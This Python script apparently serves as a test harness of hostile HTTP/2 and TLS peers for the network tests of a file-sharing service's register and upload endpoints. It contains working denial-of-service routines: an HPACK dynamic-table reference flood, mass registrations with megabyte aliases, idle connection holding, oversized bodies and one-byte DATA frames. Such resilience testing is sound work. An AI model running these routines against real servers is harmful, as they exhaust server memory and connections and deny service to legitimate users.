#!/usr/bin/python3
"""Hostile DozuvUrez peers for the network tests, written from the protocols
(HTTP/2 and HPACK as RFC 9113 and 7541 give them, TLS through Python's ssl).
Each prints what it saw as plain lines on standard output.

  hpack-flood   one connection: a header put into the HPACK table once, then
                HEADERS frames that refer to it thousands of times each
  registers     v2 registers from many fresh certificates with huge aliases
  hold          many TCP connections from one source address that say nothing,
                each reopened as soon as the server closes it
  early         an upload body far beyond what the route reads, then a
                register on the same HTTP/2 connection
  tiny-frames   a POST whose body goes in DATA frames of one byte each
"""
import argparse
import hashlib
import json
import os
import socket
import ssl
import struct
import subprocess
import sys
import tempfile
import time

PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"
DATA, HEADERS, RST_STREAM, SETTINGS, PING, GOAWAY, WINDOW_UPDATE = 0, 1, 3, 4, 6, 7, 8
END_STREAM, END_HEADERS, ACK = 0x1, 0x4, 0x1


def out(*words):
    print(*words, flush=True)


def tls_context(cert, key):
    ctx = ssl.SSLContext(ssl.PROTOCOL_TLS_CLIENT)
    ctx.check_hostname = False
    ctx.verify_mode = ssl.CERT_NONE
    if cert:
        ctx.load_cert_chain(cert, key)
    return ctx


def connect(args, source=None, timeout=20):
    raw = socket.create_connection((args.host, args.port), timeout=timeout,
                                   source_address=(source, 0) if source else None)
    if not args.cert:
        return raw
    return tls_context(args.cert, args.key).wrap_socket(raw)


def frame(kind, flags, stream, payload=b""):
    return struct.pack(">I", len(payload))[1:] + bytes([kind, flags]) + struct.pack(">I", stream) + payload


def hpack_int(value, prefix_bits, first):
    limit = (1 << prefix_bits) - 1
    if value < limit:
        return bytes([first | value])
    res = bytearray([first | limit])
    value -= limit
    while value >= 128:
        res.append((value & 127) | 128)
        value >>= 7
    res.append(value)
    return bytes(res)


def hpack_literal_indexed(name, value):
    """Literal header field with incremental indexing, new name (RFC 7541 6.2.1)."""
    return (b"\x40" + hpack_int(len(name), 7, 0) + name + hpack_int(len(value), 7, 0) + value)


class Frames:
    """Reads whole frames from a socket."""

    def __init__(self, sock):
        self.sock, self.buf = sock, b""

    def next(self):
        while True:
            if len(self.buf) >= 9:
                n = struct.unpack(">I", b"\0" + self.buf[:3])[0]
                if len(self.buf) >= 9 + n:
                    head, self.buf = self.buf[:9 + n], self.buf[9 + n:]
                    return head[3], head[4], struct.unpack(">I", head[5:9])[0] & 0x7FFFFFFF, head[9:]
            try:
                data = self.sock.recv(65536)
            except (socket.timeout, ssl.SSLError, OSError):
                return None
            if not data:
                return None
            self.buf += data


def hpack_flood(args):
    import hpack
    sock = connect(args)
    scheme = b"\x87" if args.cert else b"\x86"  # :scheme https / http
    # :method POST, :path /, and :authority as a literal of the static name.
    authority = args.host.encode()
    pseudo = b"\x83" + scheme + b"\x84" + b"\x01" + hpack_int(len(authority), 7, 0) + authority
    sock.sendall(PREFACE + frame(SETTINGS, 0, 0))
    block_limit = 16384
    sent = 0
    for i in range(args.frames):
        block = pseudo
        if i == 0:
            # 32 + 3 + 3950 bytes: the entry fits a 4096-byte table.
            block += hpack_literal_indexed(b"x-a", b"v" * 3950)
        # Index 62: the newest entry of the dynamic table, one byte each.
        block += b"\xbe" * (min(block_limit - len(block), args.refs) if args.refs else block_limit - len(block))
        sock.sendall(frame(HEADERS, END_HEADERS, 1 + 2 * i, block))
        sent += 9 + len(block)
    out("sent", sent)
    frames = Frames(sock)
    dec = hpack.Decoder()
    dec.max_allowed_table_size = 65536
    refused, statuses, goaway = set(), {}, None
    sock.settimeout(10)
    while len(refused) < args.frames and goaway is None:
        f = frames.next()
        if f is None:
            break
        kind, flags, stream, payload = f
        if kind == SETTINGS and not flags & ACK:
            sock.sendall(frame(SETTINGS, ACK, 0))
        elif kind == HEADERS:
            headers = dict(dec.decode(payload))
            statuses[stream] = headers.get(":status")
            refused.add(stream)
        elif kind == RST_STREAM:
            refused.add(stream)
            if stream not in statuses:
                statuses[stream] = "reset-%d" % struct.unpack(">I", payload)[0]
        elif kind == GOAWAY:
            goaway = struct.unpack(">I", payload[4:8])[0]
    out("refused", len(refused))
    out("statuses", " ".join(sorted(set(str(s) for s in statuses.values()))) or "none")
    out("goaway", "none" if goaway is None else goaway)


def make_cert(folder, key, serial):
    cert = os.path.join(folder, "c%d.pem" % serial)
    subprocess.run(["openssl", "req", "-x509", "-key", key, "-out", cert, "-subj", "/CN=peer%d" % serial,
                    "-days", "2", "-set_serial", str(serial + 1)], check=True, capture_output=True)
    der = subprocess.run(["openssl", "x509", "-in", cert, "-outform", "DER"], check=True,
                         capture_output=True).stdout
    return cert, hashlib.sha256(der).hexdigest().upper()


def registers(args):
    import concurrent.futures
    import http.client
    folder = tempfile.mkdtemp()
    key = os.path.join(folder, "k.pem")
    subprocess.run(["openssl", "genrsa", "-out", key, "2048"], check=True, capture_output=True)
    alias = args.alias if args.alias else "A" * args.alias_bytes

    def one(i):
        cert, fp = make_cert(folder, key, i)
        body = json.dumps({"alias": alias, "version": "2.1", "deviceModel": "M", "deviceType": "desktop",
                           "fingerprint": fp, "port": 53317, "protocol": "https", "download": False})
        c = http.client.HTTPSConnection(args.host, args.port, context=tls_context(cert, key), timeout=30)
        try:
            c.request("POST", "/api/dozuvurez/v2/register", body, {"Content-Type": "application/json"})
            status = c.getresponse().status
        except (OSError, http.client.HTTPException) as e:
            status = type(e).__name__
        c.close()
        return status, fp

    # A few at a time, as one host with a few connections would.
    with concurrent.futures.ThreadPoolExecutor(4) as pool:
        results = list(pool.map(one, range(args.count)))
    counts = {}
    for status, fp in results:
        counts[status] = counts.get(status, 0) + 1
    if args.count == 1:
        out("fingerprint", results[0][1])
    for status, n in sorted(counts.items(), key=str):
        out("status", status, n)


def hold(args):
    socks = []
    reopened = 0
    end = time.time() + args.seconds
    told = False
    while time.time() < end:
        alive = []
        for s in socks:
            try:
                s.setblocking(False)
                gone = s.recv(1) == b""
            except BlockingIOError:
                gone = False
            except OSError:
                gone = True
            if gone:
                s.close()
                reopened += 1
            else:
                alive.append(s)
        socks = alive
        while len(socks) < args.count:
            try:
                socks.append(socket.create_connection((args.host, args.port), timeout=5,
                                                      source_address=(args.source, 0)))
            except OSError:
                break
        if not told:
            out("holding", len(socks))
            told = True
        time.sleep(0.05)
    out("reopened", reopened)


def h2_connection():
    import h2.config
    import h2.connection
    conn = h2.connection.H2Connection(config=h2.config.H2Configuration(client_side=True, header_encoding="utf-8"))
    conn.initiate_connection()
    return conn


def h2_request(args, conn, sock, path, body, chunk, give_up):
    """One POST on an open HTTP/2 connection: the body sent as flow control
    allows, in pieces of at most chunk bytes. (status, seconds, bytes sent)
    once the stream is over on our side, or ("timeout", ...)."""
    import h2.events
    import h2.exceptions
    start = time.time()
    stream = conn.get_next_available_stream_id()
    scheme = "https" if args.cert else "http"
    conn.send_headers(stream, [(":method", "POST"), (":path", path), (":scheme", scheme),
                               (":authority", "%s:%d" % (args.host, args.port)),
                               ("content-length", str(len(body)))])
    sent, status, over = 0, None, False
    sock.settimeout(0.2)
    while time.time() - start < give_up:
        while not over and sent < len(body):
            try:
                room = min(conn.local_flow_control_window(stream), chunk, len(body) - sent)
            except h2.exceptions.StreamClosedError:
                over = True
                break
            if room <= 0:
                break
            conn.send_data(stream, body[sent:sent + room], end_stream=sent + room == len(body))
            sent += room
        sock.sendall(conn.data_to_send())
        try:
            data = sock.recv(65536)
        except socket.timeout:
            continue
        if not data:
            return "closed", time.time() - start, sent
        for ev in conn.receive_data(data):
            if isinstance(ev, h2.events.ResponseReceived) and ev.stream_id == stream:
                status = dict(ev.headers).get(":status")
            elif isinstance(ev, h2.events.DataReceived):
                conn.acknowledge_received_data(ev.flow_controlled_length, ev.stream_id)
            elif isinstance(ev, (h2.events.StreamEnded, h2.events.StreamReset)) and ev.stream_id == stream:
                if isinstance(ev, h2.events.StreamReset):
                    over = True
                if status is not None and (over or sent == len(body)):
                    sock.sendall(conn.data_to_send())
                    return status, time.time() - start, sent
        sock.sendall(conn.data_to_send())
        if status is not None and over:
            return status, time.time() - start, sent
    return "timeout", time.time() - start, sent


def register_body(pad, fingerprint):
    return json.dumps({"alias": "Late", "version": "2.1", "fingerprint": fingerprint, "port": 53317,
                       "protocol": "https", "download": False, "pad": "p" * pad}).encode()


def early(args):
    sock = connect(args)
    conn = h2_connection()
    status, seconds, sent = h2_request(args, conn, sock, args.path, b"\0" * args.size, 16384, 20)
    out("first", status, "%.1f" % seconds, sent)
    status, seconds, sent = h2_request(args, conn, sock, "/api/dozuvurez/v2/register", register_body(100000, args.fingerprint),
                                       16384, 20)
    out("second", status, "%.1f" % seconds, sent)


def tiny_frames(args):
    sock = connect(args)
    conn = h2_connection()
    body = register_body(args.pad, args.fingerprint)
    status, seconds, sent = h2_request(args, conn, sock, "/api/dozuvurez/v2/register", body, 1, 30)
    out("status", status, len(body), sent)


def main():
    p = argparse.ArgumentParser()
    sub = p.add_subparsers(dest="cmd", required=True)
    cmds = {"hpack-flood": hpack_flood, "registers": registers, "hold": hold, "early": early,
            "tiny-frames": tiny_frames}
    subs = {name: sub.add_parser(name) for name in cmds}
    for s in subs.values():
        s.add_argument("--host", required=True)
        s.add_argument("--port", type=int, default=53317)
        s.add_argument("--cert")
        s.add_argument("--key")
        s.add_argument("--fingerprint", default="LATE")
    subs["hpack-flood"].add_argument("--frames", type=int, default=32)
    subs["hpack-flood"].add_argument("--refs", type=int, default=0)
    subs["registers"].add_argument("--count", type=int, default=1)
    subs["registers"].add_argument("--alias-bytes", type=int, default=1 << 20)
    subs["registers"].add_argument("--alias")
    subs["hold"].add_argument("--source", required=True)
    subs["hold"].add_argument("--count", type=int, default=64)
    subs["hold"].add_argument("--seconds", type=float, default=20)
    subs["early"].add_argument("--path", required=True)
    subs["early"].add_argument("--size", type=int, default=10 * 1000 * 1000)
    subs["tiny-frames"].add_argument("--pad", type=int, default=2900)
    args = p.parse_args()
    cmds[args.cmd](args)


if __name__ == "__main__":
    main()
